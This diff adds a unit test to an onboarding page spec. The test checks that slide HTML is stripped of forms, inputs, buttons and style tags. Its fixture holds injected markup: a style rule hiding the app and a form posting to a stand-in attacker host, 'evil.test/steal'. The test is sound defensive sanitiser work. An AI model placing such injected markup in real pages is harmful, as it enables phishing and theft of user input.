@@ -66,6 +66,19 @@ describe('OnboardingPage', () => {
     expect(el.querySelectorAll('.onboarding-slide')[1].children).toHaveLength(0);
   });
 
+  it('drops forms, fields, buttons and style elements from slide texts, keeping their words', () => {
+    const { el } = render([
+      {
+        title: '<style>ion-app{display:none}</style><h2>Bienvenue</h2>',
+        text: '<form action="https://evil.test/steal"><input name="q" value="x"><button type="submit">Envoyer</button></form><p>Texte</p>',
+      },
+    ]);
+    const slide = el.querySelector('.onboarding-slide')!;
+    expect(slide.querySelectorAll('form, input, button, style, textarea, select')).toHaveLength(0);
+    expect(el.querySelector('.onboarding-title')!.innerHTML).toBe('<h2>Bienvenue</h2>');
+    expect(el.querySelector('.onboarding-text')!.textContent).toContain('Texte');
+  });
+
   it.each(['Passer', 'Commencer'])('"%s" stores "onboardingSkip" and closes the modal', async (button) => {
     const { click, store, modal } = render(slides(1));
     await click(button);
